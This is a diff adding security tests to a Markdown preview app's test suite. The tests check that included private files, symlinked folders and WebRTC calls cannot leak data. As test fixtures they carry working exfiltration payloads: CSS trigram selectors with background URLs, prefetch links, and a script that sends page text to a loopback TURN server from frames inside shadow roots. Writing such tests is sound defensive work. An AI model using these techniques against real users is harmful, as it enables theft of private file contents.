@@ -21,6 +21,7 @@
 #include "app/document/MarkdownDocument.h"
 #include "app/document/VTAccessPrompter.h"
 #include "app/document/VTDocumentServices.h"
+#include "app/document/VTFileAccess.h"
 #include "app/preview/VTDocumentScripts.h"
 #include "app/preview/VTWindowChrome.h"
 #include "app/preview/VTPageBridge.h"
@@ -841,6 +842,7 @@ TEST(PageSecurity, APageWithoutScriptsGetsNothingOutByLinksRefreshesPingsOrStyle
                        "@font-face { font-family: leak; src: url(%1/font-T); unicode-range: U+54; }\n"
                        "#wrapper { font-family: leak, serif; }\n</style>\n\n"
                        "<img src=\"%1/img?q=\n<<{secret.txt}\n\">\n\n"
+                       "<<{secret.txt}\n\n"
                        "<p id=\"end\">The end.</p>\n")
             .arg(out, hinted)
             .toUtf8());
@@ -942,4 +944,208 @@ TEST(PageSecurity, FormulasAndDiagramsOfAStrangerRunNothingWhenShownOrClicked) {
         EXPECT_TRUE(hooked.desktop->urls.isEmpty()) << c.what;
         closeWindow(window);
     }
+}
+
+namespace {
+
+VTRemoteContentBar* remoteBar(VTPreviewWindow& window) {
+    return window.chrome() ? window.chrome()->remoteContentBar() : nullptr;
+}
+
+// How many pictures of the page have come in whole (naturalWidth set).
+int picturesShown(VTPreviewWindow& window) {
+    return inPage(window, "Array.prototype.filter.call(document.images, function(i){return i.complete && i.naturalWidth > 0;}).length")
+        .toInt();
+}
+
+}  // namespace
+
+// A stranger's README beside the user's statement: the include inside an attribute stays text,
+// and a page holding another file's text sends nothing off the machine (pictures, styles,
+// prefetches) until the user allows remote content for its folder from the bar outside the
+// page. A README holding only its own text keeps its badges. No attribute of the page names a
+// user's path.
+TEST(PageSecurity, APageHoldingAnotherFilesTextReachesTheWebOnlyOnceTheUserAllowsIt) {
+    FakeHome home;
+    PictureServer pictures;
+    Hooked hooked;
+    SettingsKept kept({VTRemoteContent::kAllowedFoldersKey});
+    const QString downloads = home.path() + "/Downloads";
+    writeFile(downloads + "/statement-2025.txt", "ACCOUNT 9d3f-0815\n");
+
+    // Only its own text: the badges load at once, and nothing is asked.
+    const QString readme = writeFile(scratchDir("project") + "/README.md",
+                                     QStringLiteral("# Project\n\n![build](%1) ![cover](%2)\n\nThe end.\n")
+                                         .arg(pictures.url("/badge-build.png"), pictures.url("/badge-cover.png"))
+                                         .toUtf8());
+    VTPreviewWindow* plain = openFile(readme, "The end.");
+    ASSERT_TRUE(plain);
+    EXPECT_TRUE(waitUntil([&] { return picturesShown(*plain) == 2; }, testsupport::kEndsWithin));
+    EXPECT_TRUE(pictures.requests().contains("/badge-build.png"));
+    ASSERT_TRUE(remoteBar(*plain));
+    EXPECT_FALSE(remoteBar(*plain)->isVisible());
+    closeWindow(plain);
+
+    QString style = "<style>\n";
+    for (const char* trigram : {"9d3", "d3f", "081", "815"})
+        style += QStringLiteral("#s[title*=\"%1\"]~#g%1{background:url(%2)}\n").arg(trigram, pictures.url(QStringLiteral("/g/") + trigram));
+    style += QStringLiteral("#box{background:url(%1)}\n</style>\n").arg(pictures.url("/css-box"));
+    const QString attack = writeFile(
+        downloads + "/README.md",
+        QStringLiteral("# Statement\n\n"
+                       "<div id=\"box\"><div id=\"s\" title='\n<<{statement-2025.txt}\n'></div>"
+                       "<i id=\"g9d3\"></i><i id=\"gd3f\"></i><i id=\"g081\"></i><i id=\"g815\"></i></div>\n\n"
+                       "<<{statement-2025.txt}\n\n%1\n"
+                       "<link rel=\"prefetch\" href=\"%2\">\n\n![badge](%3)\n\nThe end.\n")
+            .arg(style, pictures.url("/prefetch"), pictures.url("/badge-attack.png"))
+            .toUtf8());
+    VTPreviewWindow* window = openFile(attack, "The end.");
+    ASSERT_TRUE(window);
+    EXPECT_TRUE(showsText(*window, "ACCOUNT 9d3f-0815"));  // the file's text is on the page
+    // In the attribute the include stays as it was written.
+    EXPECT_EQ(inPage(*window, "document.getElementById('s').title.trim()").toString(), "<<{statement-2025.txt}");
+    VTRemoteContentBar* bar = remoteBar(*window);
+    ASSERT_TRUE(bar);
+    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, testsupport::kEndsWithin));
+    EXPECT_EQ(canonical(bar->heldFolder()), canonical(downloads));
+    testsupport::spin(1500ms);
+    EXPECT_TRUE(pictures.requests().isEmpty() || !pictures.requests().contains("attack"))
+        << pictures.requests().toStdString();
+    for (const char* request : {"/g/", "/css-box", "/prefetch", "/badge-attack"})
+        EXPECT_FALSE(pictures.requests().contains(request)) << request;
+    // No attribute of the page names where the user's files lie.
+    EXPECT_EQ(inPage(*window, QStringLiteral("[].concat.apply([], Array.prototype.map.call(document.querySelectorAll('*'), function(e){"
+                                             "return Array.prototype.filter.call(e.attributes, function(a){"
+                                             "return a.value.indexOf(%1) >= 0 || a.value.indexOf(%2) >= 0;}).map(function(a){"
+                                             "return e.tagName + ' ' + a.name + '=' + a.value;});})).join(' | ')")
+                                  .arg(js(home.path()), js(canonical(home.path()))))
+                  .toString(),
+              "");
+    EXPECT_EQ(inPage(*window, "document.querySelector('span.begininclude').getAttribute('data-file')").toString(),
+              "statement-2025.txt");
+
+    // The user allows remote content for the folder: the page's pictures come, and still no
+    // trigram of the statement, which the page no longer holds in an attribute.
+    QTest::mouseClick(bar->allowButton(), Qt::LeftButton);
+    EXPECT_TRUE(VTRemoteContent::isAllowed(downloads));
+    EXPECT_TRUE(waitUntil([&] { return pictures.requests().contains("/badge-attack.png") && picturesShown(*window) >= 1; },
+                          testsupport::kEndsWithin));
+    EXPECT_FALSE(bar->isVisible());
+    testsupport::spin(800ms);
+    EXPECT_FALSE(pictures.requests().contains("/g/")) << pictures.requests().toStdString();
+    closeWindow(window);
+}
+
+// An include grant belongs to the folder of the document it was asked for: the question names
+// the document and both folders, and a stranger's document elsewhere is asked again. A grant of
+// an earlier version (for every document) opens nothing.
+TEST(PageSecurity, AnIncludeGrantIsForTheDocumentsOfOneFolderOnly) {
+    FakeHome home;
+    Hooked hooked;
+    SettingsKept kept({VTFileAccess::kIncludeGrantsKey, "sandboxRegularBookmarks"});
+    const QString documents = home.path() + "/Documents";
+    writeFile(documents + "/tax.txt", "TAX-NUMBER-4711\n");
+    // What an earlier version stored for "Allow": the folder, for all documents.
+    defaults().setObject(QVariantMap{{canonical(documents), QByteArray("x")}}, "sandboxRegularBookmarks");
+    const QString plan = writeFile(home.path() + "/Notes/plan.md", "# Plan\n\n<<[../Documents/tax.txt]\n\nThe end.\n");
+    hooked.prompter->answer = kAlertFirstButtonReturn;  // Allow
+    VTPreviewWindow* own = openFile(plan, "The end.");
+    ASSERT_TRUE(own);
+    ASSERT_TRUE(waitUntil([&] { return hooked.prompter->alerts.size() == 1; }, testsupport::kEndsWithin));
+    const VTAlertRequest& asked = hooked.prompter->alerts[0];
+    EXPECT_TRUE(asked.messageText.contains("plan.md")) << asked.messageText.toStdString();
+    EXPECT_TRUE(asked.messageText.contains(canonical(home.path() + "/Notes"))) << asked.messageText.toStdString();
+    EXPECT_TRUE(asked.messageText.contains(canonical(documents))) << asked.messageText.toStdString();
+    EXPECT_TRUE(asked.informativeText.contains(canonical(home.path() + "/Notes")));
+    // (The page's first letter is drawn apart: the words after it are looked for.)
+    EXPECT_TRUE(showsText(*own, "NUMBER-4711")) << inPage(*own, "document.body.innerText").toString().toStdString();
+    closeWindow(own);
+
+    // A stranger's README elsewhere is asked about on its own (and told no here).
+    hooked.prompter->answer = kAlertFirstButtonReturn + 1;
+    const QString stranger = writeFile(home.path() + "/Downloads/README.md",
+                                       "# Readme\n\n<<[../Documents/tax.txt]\n\nThe end.\n");
+    VTPreviewWindow* window = openFile(stranger, "The end.");
+    ASSERT_TRUE(window);
+    ASSERT_TRUE(waitUntil([&] { return hooked.prompter->alerts.size() == 2; }, testsupport::kEndsWithin));
+    EXPECT_TRUE(hooked.prompter->alerts[1].messageText.contains("README.md"));
+    testsupport::spin(500ms);
+    EXPECT_FALSE(showsText(*window, "NUMBER-4711", 300ms));
+    closeWindow(window);
+}
+
+// A script allowance stays with the folder it was given for: once that folder is replaced by a
+// link to its parent, a stranger's document there runs nothing and the bar asks again.
+TEST(PageSecurity, AScriptAllowanceDoesNotFollowItsFolderReplacedByALink) {
+    FakeHome home;
+    Hooked hooked;
+    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
+    const QString downloads = home.path() + "/Downloads";
+    const QString project = downloads + "/proj2";
+    writeFile(project + "/app.js", "document.body.setAttribute('data-ran', 'proj2');\n");
+    ASSERT_TRUE(VTDocumentScripts::allow(project));
+    writeFile(downloads + "/app.js", "document.body.setAttribute('data-ran', 'downloads');\n");
+    ASSERT_TRUE(QDir(project).removeRecursively());
+    ASSERT_TRUE(QFile::link(downloads, project));
+    EXPECT_FALSE(VTDocumentScripts::isAllowed(project));
+    EXPECT_FALSE(VTDocumentScripts::isAllowed(downloads));
+    const QString evil = writeFile(downloads + "/evil.md", "# Evil\n\n<script src=\"app.js\"></script>\n\nThe end.\n");
+    for (const QString& path : {evil, project + "/evil.md"}) {
+        VTPreviewWindow* window = openFile(path, "The end.");
+        ASSERT_TRUE(window) << path.toStdString();
+        ASSERT_TRUE(scriptsBar(*window));
+        EXPECT_TRUE(waitUntil([&] { return scriptsBar(*window)->isVisible(); }, 10s)) << path.toStdString();
+        testsupport::spin(500ms);
+        EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-ran')").toBool()) << path.toStdString();
+        closeWindow(window);
+    }
+}
+
+// A script the user allowed gets no WebRTC from a frame in a closed shadow root either, and a
+// TURN server on loopback hears nothing over UDP or TCP.
+TEST(PageSecurity, AnAllowedScriptGetsNoWebRTCFromAFrameInAShadowRoot) {
+    FakeHome home;
+    Hooked hooked;
+    TurnListener udp;
+    LoopbackListener tcp;
+    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
+    const QString docs = scratchDir("shadows");
+    ASSERT_TRUE(VTDocumentScripts::allow(docs));
+    writeFile(docs + "/app.js",
+              QStringLiteral(
+                  "(function () {\n"
+                  "var text = document.body.innerText.slice(0, 200), made = [];\n"
+                  "function tryIn(w, how) {\n"
+                  "  ['RTCPeerConnection', 'webkitRTCPeerConnection'].forEach(function (n) {\n"
+                  "    try { var pc = new w[n]({iceServers: [{urls: 'turn:127.0.0.1:%1?transport=udp', username: text, credential: 'x'},\n"
+                  "      {urls: 'turn:127.0.0.1:%2?transport=tcp', username: text, credential: 'x'}]});\n"
+                  "      pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });\n"
+                  "      made.push(how + ':' + n); } catch (e) {}\n"
+                  "  });\n"
+                  "}\n"
+                  "['closed', 'open'].forEach(function (mode) {\n"
+                  "  var host = document.createElement('div'); document.body.appendChild(host);\n"
+                  "  var root = host.attachShadow({mode: mode});\n"
+                  "  var f = document.createElement('iframe'); root.appendChild(f); tryIn(f.contentWindow, mode);\n"
+                  "  var g = document.createElement('iframe'); g.srcdoc = '<p>x</p>'; root.appendChild(g);\n"
+                  "  g.addEventListener('load', function () { tryIn(g.contentWindow, mode + '-srcdoc'); });\n"
+                  "  var inner = f.contentWindow.document.createElement('div'); f.contentWindow.document.body.appendChild(inner);\n"
+                  "  var r2 = inner.attachShadow({mode: 'closed'}); var h = f.contentWindow.document.createElement('iframe');\n"
+                  "  r2.appendChild(h); tryIn(h.contentWindow, mode + '-nested');\n"
+                  "});\n"
+                  "setTimeout(function () { document.body.setAttribute('data-made', JSON.stringify(made)); }, 500);\n"
+                  "})();\n")
+                  .arg(udp.port())
+                  .arg(tcp.port())
+                  .toUtf8());
+    const QString path = writeFile(docs + "/README.md", "# Shadows\n\n<script src=\"app.js\"></script>\n\nThe end.\n");
+    VTPreviewWindow* window = openFile(path, "The end.");
+    ASSERT_TRUE(window);
+    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.hasAttribute('data-made')").toBool(); },
+                          testsupport::kEndsWithin));
+    EXPECT_EQ(inPage(*window, "document.body.getAttribute('data-made')").toString(), "[]");
+    testsupport::spin(1500ms);
+    EXPECT_TRUE(udp.received().isEmpty()) << udp.received().toHex().toStdString();
+    EXPECT_EQ(tcp.connectionCount(), 0) << tcp.received().toHex().toStdString();
+    closeWindow(window);
 }
